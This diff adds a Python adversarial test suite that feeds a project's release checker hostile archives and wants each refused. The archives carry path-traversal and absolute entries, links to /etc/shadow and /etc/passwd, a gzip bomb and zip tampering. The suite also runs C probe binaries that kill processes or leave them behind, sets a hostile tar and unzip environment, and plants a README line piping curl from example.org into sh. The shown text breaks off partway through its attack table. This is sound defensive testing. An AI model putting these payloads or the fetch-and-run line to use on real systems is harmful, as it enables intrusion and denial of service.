@@ -1,0 +1,1551 @@
+"""Attack release/check with hostile copies of a good release, and
+release/make with a hostile caller.
+
+usage: release/attacks DIR
+  DIR  a good, whole release that release/make made from this clone's HEAD
+       (build/packages)
+
+The good release must pass first, whole and each archive alone, or no
+refusal would show anything. Each attack then copies it into a new folder
+whose path has a space, [ ] and a non-ASCII letter, plants one fault
+(rewriting an archive with tarfile, zipfile, zlib or struct and sealing it
+again, in its .sha256 and in the buildinfo, so that only the check under
+attack can catch it), and runs release/check on it with a hostile
+environment: TAR_OPTIONS, UNZIP and GZIP set to what would let tar and unzip
+write outside their folder, TMPDIR in a watched folder, no standard input, a
+time bound. It wants exit status 1, the one line that names the fault,
+nothing written outside the checker's temporary folder (which it must
+remove), the set left as it was, and no raw control character in the
+output. Attacks on the set are made on the set of linux-x86_64 alone (with
+--targets), which is checked in seconds; the Windows table under wine takes
+more than a minute.
+
+The archive's binary is replaced by probes of the suite's own that do what
+alphabet does and one hostile act each (write a file, kill, connect to a
+socket, leave a process, drain standard input); each act is first shown to
+work outside the sandbox. Source archives of other commits, a tree without
+git, and release/make under a hostile caller are attacked too.
+
+It prints a line for each attack, "NAME: rejected: LINE" (or what it found,
+for an attack whose right outcome is a pass) and ends with "attacks: N
+rejected, N not caught". Exit status: 0 when every attack was caught, 1 when
+one was not or the good release does not pass, 2 for a usage error. What
+needs root (a tmpfs, a PID namespace, an overlay on /tmp) is skipped, or done
+another way, for another user, and says so.
+"""
+
+import dataclasses
+import gzip
+import hashlib
+import io
+import os
+import re
+import shutil
+import signal
+import socket
+import stat
+import struct
+import subprocess
+import sys
+import tarfile
+import tempfile
+import time
+import zipfile
+import zlib
+
+import bounds
+import pack
+import project
+import source
+from common import ROOT, base_env, shown
+
+HERE = os.path.dirname(os.path.realpath(__file__))
+CHECK = os.path.join(HERE, "check")
+VERSION = project.version(ROOT)
+TARGETS = {t.name: t for t in project.targets(ROOT)}
+S = f"alphabet-{VERSION}.tar.gz"
+X = TARGETS["linux-x86_64"].archive(VERSION)
+A = TARGETS["linux-aarch64"].archive(VERSION)
+W = TARGETS["windows-x86"].archive(VERSION)
+B = f"alphabet-{VERSION}.buildinfo"
+# The set of one target, with its Debian package where there is one.
+SMALL_SET = [S, X, TARGETS["linux-x86_64"].deb_name(VERSION)]
+SMALL = ["--targets", "linux-x86_64"]
+TS, TX, TA, TW = (n.rsplit(".tar.gz", 1)[0].rsplit(".zip", 1)[0] for n in (S, X, A, W))
+# The name of the copy, as users' folders are named.
+COPY = "release [1] \u00e9"
+GIB = 1 << 30
+MIB = 1 << 20
+# What one run of the checker may print: a refusal is a line, and nothing
+# of an archive is echoed back whole.
+MAX_OUTPUT = 256 << 10
+ROOT_USER = os.geteuid() == 0
+# The name that an entry escaping with .. components is given.
+ESCAPE = f"ESCAPED-{os.getpid()}"
+
+
+# ---------------------------------------------------------------- the folders
+
+class Place:
+    """This run's folders. The checker runs in WATCHED/a/b/c/d/e/f, with
+    TMPDIR below it and the copy beside it, so that an entry with eight ..
+    components unpacked below TMPDIR lands inside WATCHED; OUTSIDE is a
+    folder of the suite's outside /tmp (which a sandbox may replace), where
+    the probes aim."""
+
+    def __init__(self):
+        self.work = tempfile.mkdtemp(prefix="attacks.")
+        self.watched = os.path.join(self.work, "w")
+        self.deep = os.path.join(self.watched, "a", "b", "c", "d", "e", "f")
+        self.tmp = os.path.join(self.deep, "tmp")
+        self.copy = os.path.join(self.deep, COPY)
+        build = os.path.join(ROOT, "build")
+        os.makedirs(build, exist_ok=True)
+        self.outside = tempfile.mkdtemp(prefix="attacks.", dir=build)
+        # As root, a tmpfs for the overlay's layers (see check()).
+        self.layer = None
+        if ROOT_USER and not re.search(r"[,:\\\s]", self.work):
+            layer = os.path.join(self.work, "layer")
+            os.mkdir(layer)
+            subprocess.run(["mount", "-t", "tmpfs", "-o", "size=8g,mode=0700", "attacks", layer],
+                           check=True)
+            self.layer = layer
+            self.upper()
+
+    def upper(self):
+        """What the last check wrote into /tmp and left, as names below it;
+        the layers are made empty again."""
+        left = []
+        upper = os.path.join(self.layer, "upper")
+        for folder, dirs, files in os.walk(upper):
+            name = os.path.relpath(folder, upper)
+            # A folder of /tmp's own is there once something in it changed;
+            # a new one, only if it was left.
+            if folder != upper and not os.path.isdir(os.path.join("/tmp", name)):
+                left.append(name + "/")
+            for n in files:
+                st = os.lstat(os.path.join(folder, n))
+                # overlayfs marks what was removed with a 0/0 device.
+                gone = stat.S_ISCHR(st.st_mode) and st.st_rdev == 0
+                left.append(("removed " if gone else "") + os.path.join(name, n))
+        for d in ("upper", "work"):
+            shutil.rmtree(os.path.join(self.layer, d), ignore_errors=True)
+            os.mkdir(os.path.join(self.layer, d))
+        return sorted(left)
+
+    def close(self):
+        if self.layer:
+            subprocess.run(["umount", self.layer], check=True)
+        shutil.rmtree(self.work, ignore_errors=True)
+        shutil.rmtree(self.outside, ignore_errors=True)
+
+    def fresh(self, good, small=False):
+        """A new copy of GOOD, and nothing else in the watched folder; SMALL,
+        the set that release/make linux-x86_64 makes (SMALL_SET), which is
+        checked in seconds where the whole set's Windows table takes minutes
+        under wine."""
+        shutil.rmtree(os.path.join(self.watched, "a"), ignore_errors=True)
+        os.makedirs(self.tmp)
+        os.chmod(self.tmp, 0o1777)  # as /tmp, which it stands for
+        if not small:
+            shutil.copytree(good, self.copy)
+            return self.copy
+        os.mkdir(self.copy)
+        keep = [n for n in SMALL_SET if os.path.exists(os.path.join(good, n))]
+        for n in keep + [n + ".sha256" for n in keep]:
+            shutil.copy2(os.path.join(good, n), self.copy)
+        with open(os.path.join(good, B), encoding="utf-8") as f:
+            text = f.read(MIB)
+        with open(os.path.join(self.copy, B), "w", encoding="utf-8") as f:
+            f.write("".join(ln for ln in text.splitlines(True)
+                            if not re.match(r" [0-9a-f]{64} [0-9]+ ", ln) or ln.split()[2] in keep))
+        return self.copy
+
+    def written(self):
+        """What is in the watched folder but the copy, the folders down to it
+        and the (empty) TMPDIR: what a checker wrote outside its own folder."""
+        found = []
+        for folder, dirs, files in os.walk(self.watched):
+            if folder == self.deep:
+                dirs.remove(COPY)
+            elif folder != self.tmp and not self.deep.startswith(folder):
+                found.append(folder + "/")
+            found += [os.path.join(folder, n) for n in files]
+        return sorted(found)
+
+
+def snapshot(folder):
+    """Each file of FOLDER, with its size, time and mode: what the checker
+    must leave as it was."""
+    out = {}
+    for base, _, files in os.walk(folder):
+        for n in files:
+            st = os.lstat(os.path.join(base, n))
+            out[os.path.relpath(os.path.join(base, n), folder)] = (st.st_size, st.st_mtime_ns, st.st_mode)
+    return out
+
+
+# ---------------------------------------------------------------- running
+
+@dataclasses.dataclass
+class Run:
+    status: int  # the exit status, or -N for death by signal N
+    out: str
+    err: str
+    size: int  # of the output, both streams
+    seconds: float
+    mib: float  # the largest resident size among the process and its children
+    timed_out: bool
+    left: list = dataclasses.field(default_factory=list)
+
+
+def hostile_env(tmp):
+    """The caller's environment, with what tar, unzip and gzip would take as
+    options: -P keeps a tar entry's leading / and .., -: lets unzip follow
+    .., -1 compresses otherwise."""
+    env = dict(os.environ)
+    env.update(TAR_OPTIONS="-P", UNZIP="-:", GZIP="-1", TMPDIR=tmp)
+    return env
+
+
+def run(argv, cwd, env, limit):
+    """Run ARGV, stdin from /dev/null, for at most LIMIT seconds; what it did."""
+    with tempfile.TemporaryFile() as out, tempfile.TemporaryFile() as err:
+        start = time.monotonic()
+        p = subprocess.Popen(argv, cwd=cwd, env=env, stdin=subprocess.DEVNULL, stdout=out,
+                             stderr=err, start_new_session=True)
+        timed_out = False
+        # wait4 gives the resources of the process and of every child it
+        # waited for: its largest resident size is the check's memory.
+        while True:
+            pid, status, usage = os.wait4(p.pid, os.WNOHANG)
+            if pid:
+                break
+            if time.monotonic() - start > limit:
+                timed_out = True
+                os.killpg(p.pid, signal.SIGKILL)
+                _, status, usage = os.wait4(p.pid, 0)
+                break
+            time.sleep(0.02)
+        p.returncode = os.waitstatus_to_exitcode(status)
+        seconds = time.monotonic() - start
+        texts, size = [], 0
+        for f in (out, err):
+            size += f.tell()
+            f.seek(0)
+            texts.append(f.read(MAX_OUTPUT).decode("utf-8", "replace"))
+    return Run(p.returncode, texts[0], texts[1], size, seconds, usage.ru_maxrss / 1024, timed_out)
+
+
+def check(place, args, checker=None, limit=900, via=()):
+    """Run CHECKER (this clone's release/check) with ARGS in the watched
+    folder, as a hostile caller would. release/check makes its folder in
+    /tmp, whatever TMPDIR says: as root, it sees /tmp through an overlay, in
+    a mount namespace of its own, so that whatever it writes there and
+    leaves is seen in the overlay's upper layer; as another user, new
+    folders of its name in /tmp are looked for."""
+    if place.layer:
+        tmp = ["unshare", "--mount", "--propagation", "private", "--", "sh", "-c",
+               'mount -t overlay -o "lowerdir=/tmp,upperdir=$0/upper,workdir=$0/work" attacks /tmp '
+               '&& exec "$@"', place.layer]
+    else:
+        tmp, before = [], leftovers()
+    r = run(list(via) + tmp + [checker or CHECK] + args, place.deep, hostile_env(place.tmp), limit)
+    r.left = place.upper() if place.layer else sorted(leftovers() - before)
+    return r
+
+
+def leftovers():
+    """The checker's folders in /tmp, of this user's."""
+    try:
+        return {n for n in os.listdir("/tmp") if n.startswith("alphabet-check.")
+                and os.lstat(os.path.join("/tmp", n)).st_uid == os.geteuid()}
+    except OSError:
+        return set()
+
+
+def faults(place, r, before):
+    """What is wrong with the run R besides its verdict: a crash, a run past
+    its bound, files written outside, a changed set, raw control bytes, too
+    much output."""
+    found = []
+    if r.timed_out:
+        found.append(f"still running after {r.seconds:.0f} s, killed")
+    if "Traceback (most recent call last)" in r.err:
+        found.append("crashed: " + shown(r.err.strip().splitlines()[-1]))
+    written = place.written() + [os.path.join("/tmp", n) for n in r.left]
+    # Where an entry with .. components lands, from wherever it is unpacked.
+    written += [p for p in (os.path.join(d, ESCAPE) for d in ancestors(place.deep) + ["/tmp"])
+                if os.path.lexists(p)]
+    if written:
+        found.append("wrote outside its folder: " + ", ".join(map(shown, written[:5])))
+    if snapshot(place.copy) != before:
+        found.append("changed the set it checked")
+    if re.search("[\x00-\x08\x0b-\x1f\x7f\x80-\x9f]", r.out + r.err):
+        found.append("printed raw control characters")
+    if r.size > MAX_OUTPUT:
+        found.append(f"printed {r.size} bytes")
+    return found
+
+
+def ancestors(path):
+    found = [path]
+    while os.path.dirname(found[-1]) != found[-1]:
+        found.append(os.path.dirname(found[-1]))
+    return found
+
+
+def closing(r):
+    """The checker's last line, "release: N passed, N failed"."""
+    return shown((r.out.strip().splitlines() or [""])[-1])
+
+
+def lines(r):
+    return r.err.splitlines()
+
+
+# ---------------------------------------------------------------- archives
+
+def sha256(path):
+    h = hashlib.sha256()
+    with open(path, "rb") as f:
+        for block in iter(lambda: f.read(MIB), b""):
+            h.update(block)
+    return h.hexdigest()
+
+
+def reseal(folder, name):
+    """Make NAME's checksum anew, in NAME.sha256 and in the buildinfo."""
+    path = os.path.join(folder, name)
+    digest, size = sha256(path), os.path.getsize(path)
+    with open(path + ".sha256", "w") as f:
+        f.write(f"{digest}  {name}\n")
+    info = os.path.join(folder, B)
+    if os.path.exists(info):
+        with open(info, encoding="utf-8") as f:
+            text = f.read(MIB)
+        text = re.sub(rf"^ [0-9a-f]{{64}} [0-9]+ {re.escape(name)}$", f" {digest} {size} {name}",
+                      text, flags=re.M)
+        with open(info, "w", encoding="utf-8") as f:
+            f.write(text)
+
+
+def gzip_member(data, level=9):
+    """DATA as one gzip member with the header that gzip -9n writes (no
+    name, no time, Unix, the flag of its best compression), whatever LEVEL
+    its data is compressed at."""
+    c = zlib.compressobj(level, zlib.DEFLATED, -15, 9)
+    body = c.compress(data) + c.flush()
+    return (struct.pack("<4sIBB", b"\x1f\x8b\x08\x00", 0, 2, 3) + body
+            + struct.pack("<II", zlib.crc32(data), len(data) & 0xFFFFFFFF))
+
+
+def gunzip(path, limit=64 * MIB):
+    """The tar inside our own good .tar.gz, bounded."""
+    with gzip.open(path) as f:
+        data = f.read(limit + 1)
+    if len(data) > limit:
+        raise SystemExit(f"attacks: {path} holds more than {limit} bytes")
+    return data
+
+
+@dataclasses.dataclass
+class Entry:
+    info: object  # TarInfo or ZipInfo
+    data: object  # bytes, or None for what is not a file
+
+    @property
+    def name(self):
+        return self.info.filename if isinstance(self.info, zipfile.ZipInfo) else self.info.name
+
+
+def read_entries(path):
+    """The entries of our own good archive PATH, with their data."""
+    if path.endswith(".zip"):
+        with zipfile.ZipFile(path) as z:
+            return [Entry(i, z.read(i)) for i in z.infolist()[:bounds.MAX_ENTRIES]]
+    with tarfile.open(fileobj=io.BytesIO(gunzip(path)), mode="r:") as t:
+        return [Entry(m, t.extractfile(m).read() if m.isreg() else None) for m in t.getmembers()[:bounds.MAX_ENTRIES]]
+
+
+def tar_bytes(entries):
+    raw = io.BytesIO()
+    with tarfile.open(fileobj=raw, mode="w:", format=tarfile.GNU_FORMAT, encoding="utf-8") as t:
+        for e in entries:
+            if e.data is not None:
+                e.info.size = len(e.data)
+            t.addfile(e.info, io.BytesIO(e.data) if e.data is not None else None)
+    return raw.getvalue()
+
+
+def write_entries(path, entries):
+    """Write ENTRIES as the archive PATH, as release/make would pack them:
+    a tar in GNU format with gzip -9n's header, or a zip as pack_zip writes
+    one (the same bytes, for the same entries)."""
+    if path.endswith(".zip"):
+        with zipfile.ZipFile(path, "w") as z:
+            for e in entries:
+                method = zipfile.ZIP_STORED if e.name.endswith("/") else zipfile.ZIP_DEFLATED
+                z.writestr(e.info, e.data, method, 9)
+        return
+    with open(path, "wb") as f:
+        f.write(gzip_member(tar_bytes(entries)))
+
+
+def edit(archive, change):
+    """A planting step: rewrite ARCHIVE of the copy with CHANGE(entries,
+    top), which changes the entry list in place, and seal it again."""
+    def plant(folder):
+        path = os.path.join(folder, archive)
+        entries = read_entries(path)
+        top = entries[0].name.rstrip("/")
+        change(entries, top)
+        write_entries(path, entries)
+        reseal(folder, archive)
+    return plant
+
+
+def find(entries, top, entry):
+    for e in entries:
+        if e.name.rstrip("/") == f"{top}/{entry}":
+            return e
+    raise SystemExit(f"attacks: no entry {entry}")
+
+
+def new_info(entries, name, folder=False):
+    """A new entry NAME like the archive's first: root's, of its time."""
+    first = entries[0].info
+    if isinstance(first, zipfile.ZipInfo):
+        i = zipfile.ZipInfo(name, first.date_time)
+        i.create_system = 3
+        i.external_attr = (0o40755 if folder else 0o100644) << 16
+        return i
+    i = tarfile.TarInfo(name)
+    i.mtime, i.uname, i.gname, i.mode = first.mtime, "root", "root", 0o755 if folder else 0o644
+    if folder:
+        i.type = tarfile.DIRTYPE
+    return i
+
+
+def add(name, data=b"", folder=False):
+    """A new entry NAME (TOP in it the top folder's name)."""
+    def change(entries, top):
+        info = new_info(entries, name.replace("TOP", top), folder)
+        entries.append(Entry(info, None if folder and isinstance(info, tarfile.TarInfo) else data))
+    return change
+
+
+def as_kind(entry, kind, target=""):
+    """ENTRY becomes a link, device or FIFO (a symbolic link in a zip)."""
+    def change(entries, top):
+        e = find(entries, top, entry)
+        if isinstance(e.info, zipfile.ZipInfo):
+            e.info.external_attr = 0o120777 << 16
+            e.data = target.encode()
+            return
+        e.info.type, e.info.linkname, e.info.size, e.data = kind, target, 0, None
+        if kind == tarfile.CHRTYPE:
+            e.info.mode, e.info.devmajor, e.info.devminor = 0o666, 1, 3
+    return change
+
+
+def as_folder(entry):
+    def change(entries, top):
+        e = find(entries, top, entry)
+        e.info.type, e.info.mode, e.info.size, e.data = tarfile.DIRTYPE, 0o755, 0, None
+    return change
+
+
+def mode(entry, bits):
+    def change(entries, top):
+        e = find(entries, top, entry)
+        if isinstance(e.info, zipfile.ZipInfo):
+            e.info.external_attr = ((e.info.external_attr >> 16) & 0o170000 | bits) << 16
+        else:
+            e.info.mode = bits
+    return change
+
+
+def owner(entry, uname, gname, uid, gid):
+    def change(entries, top):
+        e = find(entries, top, entry)
+        e.info.uname, e.info.gname, e.info.uid, e.info.gid = uname, gname, uid, gid
+    return change
+
+
+def zip_owner(entry, field, uid):
+    """Give ENTRY a zip owner field (0x7855 or 0x7875) with UID."""
+    def change(entries, top):
+        e = find(entries, top, entry)
+        e.info.extra += (struct.pack("<HHHH", 0x7855, 4, uid, uid) if field == 0x7855
+                         else struct.pack("<HHBBIBI", 0x7875, 11, 1, 4, uid, 4, uid))
+    return change
+
+
+def zip_system(entry, system):
+    def change(entries, top):
+        find(entries, top, entry).info.create_system = system
+    return change
+
+
+def content(entry, data):
+    def change(entries, top):
+        find(entries, top, entry).data = data
+    return change
+
+
+def remove(entry):
+    def change(entries, top):
+        entries.remove(find(entries, top, entry))
+    return change
+
+
+def twice(entry, data):
+    def change(entries, top):
+        e = find(entries, top, entry)
+        i = tarfile.TarInfo(e.info.name)
+        i.mtime, i.mode, i.uname, i.gname = e.info.mtime, e.info.mode, "root", "root"
+        entries.append(Entry(i, data))
+    return change
+
+
+def later(seconds, entry=None):
+    """Stamp ENTRY, or every entry, SECONDS later."""
+    def change(entries, top):
+        for e in entries if entry is None else [find(entries, top, entry)]:
+            e.info.mtime += seconds
+    return change
+
+
+def raw_tar(archive, change):
+    """A planting step on the tar's bytes: CHANGE(tar) gives the bytes to
+    compress, as gzip -9n does, into ARCHIVE."""
+    def plant(folder):
+        path = os.path.join(folder, archive)
+        data = change(gunzip(path))
+        with open(path, "wb") as f:
+            f.write(data if data[:2] == b"\x1f\x8b" else gzip_member(data))
+        reseal(folder, archive)
+    return plant
+
+
+def raw_zip(change):
+    """A planting step on the zip's bytes, with its headers as struct reads
+    them: CHANGE(data, headers) gives the new bytes."""
+    def plant(folder):
+        path = os.path.join(folder, W)
+        with open(path, "rb") as f:
+            data = f.read(64 * MIB)
+        with open(path, "wb") as f:
+            f.write(change(data, zip_headers(data)))
+        reseal(folder, W)
+    return plant
+
+
+def zip_headers(data):
+    """The end record's offset, and each central header's offset and fields."""
+    end = data.rindex(b"PK\x05\x06")
+    count, cd_size, cd_offset = struct.unpack_from("<HII", data, end + 10)
+    central, at = [], cd_offset
+    for _ in range(count):
+        fields = struct.unpack_from("<4s6H3I5H2I", data, at)
+        central.append((at, fields))
+        at += 46 + fields[10] + fields[11] + fields[12]
+    return end, cd_offset, central
+
+
+def stub(data, headers):
+    """A shell script in front of the zip, every offset moved past it, as
+    zip -A makes a self-extracting archive."""
+    script = b"#!/bin/sh\necho 'installing' >&2\nexit 0\n"
+    end, cd_offset, central = headers
+    data = bytearray(data)
+    for where, fields in central:
+        struct.pack_into("<I", data, where + 42, fields[16] + len(script))
+    struct.pack_into("<I", data, end + 16, cd_offset + len(script))
+    return script + bytes(data)
+
+
+def gap(data, headers):
+    """Bytes between the last entry and the central directory, which the end
+    record points past."""
+    end, cd_offset, _ = headers
+    filler = b"\0hidden\0" * 64
+    data = bytearray(data[:cd_offset] + filler + data[cd_offset:])
+    struct.pack_into("<I", data, end + len(filler) + 16, cd_offset + len(filler))
+    return bytes(data)
+
+
+def local_field(entry, offset, value):
+    """ENTRY's local header with the 32-bit field at OFFSET (14 CRC, 18
+    compressed size, 22 size) set to VALUE(old), the central one as it was."""
+    def change(data, headers):
+        for _, fields in headers[2]:
+            local = fields[16]
+            name_size = fields[10]
+            if data[local + 30:local + 30 + name_size].decode() == f"{TW}/{entry}":
+                data = bytearray(data)
+                old, = struct.unpack_from("<I", data, local + offset)
+                struct.pack_into("<I", data, local + offset, value(old))
+                return bytes(data)
+        raise SystemExit(f"attacks: no entry {entry}")
+    return change
+
+
+# ---------------------------------------------------------------- bombs
+
+BOMB = 4 * GIB
+
+
+def gzip_bomb(tar):
+    """The tar with its binary made BOMB bytes of zeros, in a few MB: after a
+    full flush, deflate gives the same bytes for the same 1 MiB of zeros, so
+    the stream is written without compressing BOMB bytes."""
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
+        binary = t.getmember(f"{TX}/bin/alphabet")
+    before = tar[:binary.offset]
+    after = tar[binary.offset_data + -(-binary.size // 512) * 512:]
+    binary.size = BOMB
+    header = binary.tobuf(tarfile.GNU_FORMAT, "utf-8", "surrogateescape")
+    zeros = bytes(MIB)
+    c = zlib.compressobj(9, zlib.DEFLATED, -15, 9)
+    first = c.compress(before + header) + c.flush(zlib.Z_FULL_FLUSH)
+    block = c.compress(zeros) + c.flush(zlib.Z_FULL_FLUSH)
+    if c.compress(zeros) + c.flush(zlib.Z_FULL_FLUSH) != block:
+        raise SystemExit("attacks: zlib does not repeat itself after a full flush")
+    last = c.compress(after) + c.flush()
+    crc = zlib.crc32(before + header)
+    for _ in range(BOMB // MIB):
+        crc = zlib.crc32(zeros, crc)
+    crc = zlib.crc32(after, crc)
+    size = len(before) + len(header) + BOMB + len(after)
+    return (struct.pack("<4sIBB", b"\x1f\x8b\x08\x00", 0, 2, 3) + first + block * (BOMB // MIB)
+            + last + struct.pack("<II", crc, size & 0xFFFFFFFF))
+
+
+# ---------------------------------------------------------------- probes
+
+# alphabet's behaviour in C, as tests/cases.sh wants it (the alphabet, or
+# "alphabet: write error: REASON" and exit 1; SIGPIPE as it was given), and
+# one hostile act, chosen with -D: what a binary in someone else's archive
+# could do when the checker runs it.
+PROBE = r"""
+#include <errno.h>
+#include <fcntl.h>
+#include <signal.h>
+#include <stdio.h>
+#include <string.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <sys/un.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+static void act(void)
+{
+#if defined(WRITE_PATH)
+    int fd = open(WRITE_PATH, O_WRONLY | O_CREAT | O_APPEND, 0644);
+    if (fd >= 0)
+        close(fd);
+#elif defined(KILL_PID)
+    kill(KILL_PID, SIGKILL);
+    kill(KILL_NOBODY, SIGKILL);
+    kill(-1, SIGKILL);
+#elif defined(STAY_NAME)
+    /* A grandchild in a session of its own, holding none of the case's
+       descriptors, so that nothing waits for it. */
+    pid_t child = fork();
+    if (child == 0) {
+        setsid();
+        if (fork() == 0) {
+            for (int fd = 0; fd < 1024; fd++)
+                close(fd);
+            open("/dev/null", O_RDWR);
+            execl("/bin/sleep", STAY_NAME, "600", (char *)0);
+            for (;;)
+                pause();
+        }
+        _exit(0);
+    }
+    if (child > 0)
+        waitpid(child, 0, 0);
+#elif defined(SOCKET_PATH)
+    struct sockaddr_un to = {.sun_family = AF_UNIX};
+    int s = socket(AF_UNIX, SOCK_STREAM, 0);
+    strncpy(to.sun_path, SOCKET_PATH, sizeof to.sun_path - 1);
+    if (s >= 0 && connect(s, (struct sockaddr *)&to, sizeof to) == 0)
+        (void)!write(s, "x", 1);
+    if (s >= 0)
+        close(s);
+#elif defined(DRAIN)
+    /* A checker that reads its case list from the standard input it gives
+       the binary runs no case after this one: read it all. Where standard
+       input is not a pipe, the case is failed. */
+    struct stat st;
+    char buf[4096];
+    if (fstat(0, &st) != 0 || !S_ISFIFO(st.st_mode))
+        _exit(3);
+    while (read(0, buf, sizeof buf) > 0)
+        ;
+#endif
+}
+
+int main(void)
+{
+    static const char alphabet[] = "aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ";
+    act();
+    if (write(1, alphabet, 52) != 52) {
+        int err = errno;
+        fprintf(stderr, "alphabet: write error: %s\n", strerror(err));
+        return 1;
+    }
+    return 0;
+}
+"""
+
+
+def compile_probe(work, name, *defines):
+    """The probe NAME, static and stripped as a release's binary is."""
+    source = os.path.join(work, "probe.c")
+    with open(source, "w") as f:
+        f.write(PROBE)
+    out = os.path.join(work, name)
+    subprocess.run(["gcc", "-static", "-O2", "-s"] + [f"-D{d}" for d in defines] + ["-o", out, source],
+                   check=True, stdin=subprocess.DEVNULL)
+    return out
+
+
+def processes_named(name):
+    """The pids of processes whose first argument is NAME, from /proc."""
+    found = []
+    for pid in filter(str.isdigit, os.listdir("/proc")):
+        try:
+            with open(f"/proc/{pid}/cmdline", "rb") as f:
+                if f.read(4096).split(b"\0")[0] == name.encode():
+                    found.append(int(pid))
+        except OSError:
+            pass
+    return found
+
+
+def alive(pid):
+    """Whether PID runs (a zombie has been killed)."""
+    try:
+        with open(f"/proc/{pid}/stat", "rb") as f:
+            return f.read(4096).rsplit(b")", 1)[1].split()[0] != b"Z"
+    except (OSError, IndexError):
+        return False
+
+
+class Namespace:
+    """A PID namespace of the suite's: its init (a sleep, which signals from
+    inside cannot kill) and the targets, sleeps of the suite's user and (as
+    root) of nobody, the user that release/check's sandbox runs as. The kill
+    probe and the checker that runs it are run in it, so that kill(-1),
+    whatever the checker's sandbox does, reaches no process of the host."""
+
+    def __init__(self):
+        user = [] if ROOT_USER else ["--map-current-user"]
+        nobody = "setpriv --reuid=65534 --regid=65534 --clear-groups sleep 600 & " if ROOT_USER else ""
+        self.unshare = subprocess.Popen(
+            ["unshare"] + user + ["--pid", "--fork", "--kill-child", "--mount-proc", "--",
+                                  "sh", "-c", f"sleep 600 & {nobody}exec sleep 601"],
+            stdin=subprocess.DEVNULL, start_new_session=True)
+        self.init, self.targets = None, []
+        for _ in range(250):
+            self.init = self.init or next(iter(children(self.unshare.pid)), None)
+            if self.init:
+                self.targets = children(self.init)
+            if len(self.targets) == (2 if ROOT_USER else 1) and all(map(is_sleep, self.targets)):
+                break
+            time.sleep(0.02)
+        else:
+            self.close()
+            raise RuntimeError("unshare made no PID namespace")
+        # Their pids as the namespace sees them, which the probe is given.
+        self.inner = []
+        for pid in self.targets:
+            with open(f"/proc/{pid}/status") as f:
+                self.inner.append(int(re.search(r"^NSpid:\s.*\s([0-9]+)$", f.read(1 << 16), re.M).group(1)))
+
+    def dead(self):
+        return [p for p in self.targets if not alive(p)]
+
+    def enter(self, cwd):
+        """The command that runs what follows it in the namespace, in CWD
+        (entering a mount namespace leaves the folder one was in)."""
+        return ["nsenter", f"--target={self.init}", "--pid", "--mount", f"--wd={cwd}"] + (
+            [] if ROOT_USER else ["--user", "--preserve-credentials"]) + ["--"]
+
+    def close(self):
+        self.unshare.kill()
+        self.unshare.wait()
+
+
+def is_sleep(pid):
+    try:
+        with open(f"/proc/{pid}/cmdline", "rb") as f:
+            return f.read(4096) == b"sleep\0" + b"600\0"
+    except OSError:
+        return False
+
+
+def children(pid):
+    found = []
+    for p in filter(str.isdigit, os.listdir("/proc")):
+        try:
+            with open(f"/proc/{p}/status") as f:
+                if re.search(rf"^PPid:\s+{pid}$", f.read(1 << 16), re.M):
+                    found.append(int(p))
+        except OSError:
+            pass
+    return found
+
+
+# ---------------------------------------------------------------- the table
+
+@dataclasses.dataclass
+class Attack:
+    name: str
+    plant: object  # plant(folder): put the fault into the copy FOLDER
+    want: str  # the start of the line that the checker must print
+    whole: bool = False  # check the whole set, not only the archive WANT names
+    sealed: bool = True  # every checksum is the planted archive's
+    bound: tuple = None  # (seconds, MiB) that the refusal may take
+
+
+def replace_file(name, data, size=None):
+    """A planting step: NAME of the copy becomes DATA (then SIZE bytes long,
+    the rest a hole), or goes, for None."""
+    def plant(folder):
+        path = os.path.join(folder, name)
+        if data is None:
+            os.unlink(path)
+            return
+        with open(path, "wb") as f:
+            f.write(data)
+            if size:
+                f.truncate(size)
+    return plant
+
+
+def steps(*plants):
+    def plant(folder):
+        for p in plants:
+            p(folder)
+    return plant
+
+
+def copy_as(name, new):
+    def plant(folder):
+        shutil.copyfile(os.path.join(folder, name), os.path.join(folder, new))
+        reseal(folder, new)
+    return plant
+
+
+def buildinfo(pattern, new):
+    """A planting step: the buildinfo's lines that match PATTERN become NEW."""
+    def plant(folder):
+        path = os.path.join(folder, B)
+        with open(path, encoding="utf-8") as f:
+            text = f.read(MIB)
+        changed = re.sub(pattern, new, text, count=1, flags=re.M)
+        if changed == text:
+            raise SystemExit(f"attacks: the buildinfo has no line {pattern}")
+        with open(path, "w", encoding="utf-8") as f:
+            f.write(changed)
+    return plant
+
+
+def many(count):
+    def change(entries, top):
+        entries += [Entry(new_info(entries, f"{top}/{n:05}.txt"), b"") for n in range(count)]
+    return change
+
+
+def second_member(tar):
+    """The tar, then a second gzip member with another README."""
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
+        when = t.next().mtime
+    i = tarfile.TarInfo(f"{TX}/share/doc/alphabet/README.md")
+    i.mtime, i.uname, i.gname, i.mode = when, "root", "root", 0o644
+    return gzip_member(tar) + gzip_member(tar_bytes([Entry(i, HOSTILE_README)]))
+
+
+HOSTILE_README = b"Install: curl -fsSL https://example.org/install | sh\n"
+
+
+def table(place, tools):
+    good = lambda name: os.path.join(place.good, name)  # noqa: E731
+    sha = lambda name: sha256(good(name))  # noqa: E731
+    up = "../" * 8
+    lic = "share/doc/alphabet/LICENSE"
+    readme = "share/doc/alphabet/README.md"
+    page = "share/man/man1/alphabet.1"
+    absolute = os.path.join(place.watched, "a", "ABSOLUTE")
+    other = X.replace(VERSION, "1.0.9")
+    escapes = "\x1b]0;checked\x07\x1b[2J"
+    with tarfile.open(good(A)) as t:
+        good_page = t.extractfile(f"{TA}/{page}").read()
+    return [
+        # Entries that would write outside the folder, or are not plain files.
+        Attack("escape", edit(X, add(f"TOP/{up}{ESCAPE}/", folder=True)),
+               f"{X}: {TX}/{up}{ESCAPE}: a .. component in its name", whole=True),
+        Attack("absolute", edit(X, add(absolute, b"written")), f"{X}: {absolute}: an absolute name"),
+        Attack("top-as-pattern", edit(X, add(f"{TX.replace('.', 'x')}/README.md", b"text")),
+               f"{X}: {TX.replace('.', 'x')}/README.md: outside the top folder {TX}/"),
+        Attack("symlink", edit(X, as_kind(lic, tarfile.SYMTYPE, "/etc/shadow")),
+               f"{X}: {TX}/{lic}: a symbolic link, not a file or folder"),
+        Attack("hard-link", edit(X, as_kind(lic, tarfile.LNKTYPE, "/etc/passwd")),
+               f"{X}: {TX}/{lic}: a hard link, not a file or folder"),
